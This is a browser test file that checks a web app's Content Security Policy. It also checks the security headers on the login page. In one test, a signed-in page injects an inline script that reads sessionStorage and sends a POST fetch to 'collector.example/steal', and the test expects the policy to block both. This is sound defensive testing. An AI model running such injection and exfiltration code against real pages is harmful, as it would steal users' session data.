/*
 * Checks the content policy twice: by its effect, when a signed-in page tries to run an inline
 * script and to call another origin, and by the headers on the login page's answer. The first test
 * also collects violation reports, which show that the policy caused the refusals.
 */
import { signInAsDemo, withBrowser } from './harness';

const j = withBrowser();

describe('the content policy of the served pages', () => {
  j.test('a signed-in page refuses an injected script and a call to a foreign origin', async () => {
    const page = j.page();
    await signInAsDemo(j);
    // A string, not a function: the test transform would turn an async function into helpers
    // the page does not have.
    const stolen = await page.evaluate(`(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = Object.keys(sessionStorage).length;';
      document.head.appendChild(script);
      let sent = true;
      try {
        await fetch('https://collector.example/steal', { method: 'POST', body: 'x', mode: 'no-cors' });
      } catch {
        sent = false;
      }
      return { ran: window.__injected !== undefined, sent };
    })()`);
    // An inline script runs as soon as it is appended, so `ran` is already settled here. A fetch
    // also rejects on a plain network failure, so the connect-src report below is what ties `sent`
    // to the policy.
    expect(stolen).toEqual({ ran: false, sent: false });
    // Reports reach the test a moment later; the browser's console echoes them too.
    const seen: string[] = [];
    // The two reports may come in different rounds, so `seen` accumulates; after 50 rounds of 100
    // ms the loop just ends and the expectations decide.
    const both = () => /script-src/.test(seen.join()) && /connect-src/.test(seen.join());
    for (let tries = 0; tries < 50 && !both(); tries += 1) {
      await page.waitForTimeout(100);
      seen.push(...j.takeCspViolations());
    }
    await page.waitForTimeout(500);
    seen.push(...j.takeCspViolations());
    expect(seen.join('\n')).toMatch(/script-src/);
    expect(seen.join('\n')).toMatch(/connect-src blocked https:\/\/collector\.example/);
  });

  j.test('a page answer carries the policy and may not be framed', async () => {
    const page = j.page();
    const response = await page.goto(`${j.server().origin}/login`);
    // `goto` can return null; the empty object then fails the first expectation instead of
    // throwing.
    const headers = response?.headers() ?? {};
    expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(headers['cache-control']).toBe('no-cache');
    // The form must still render under this policy.
    await page.getByRole('button', { name: 'Se connecter' }).waitFor();
  });
});
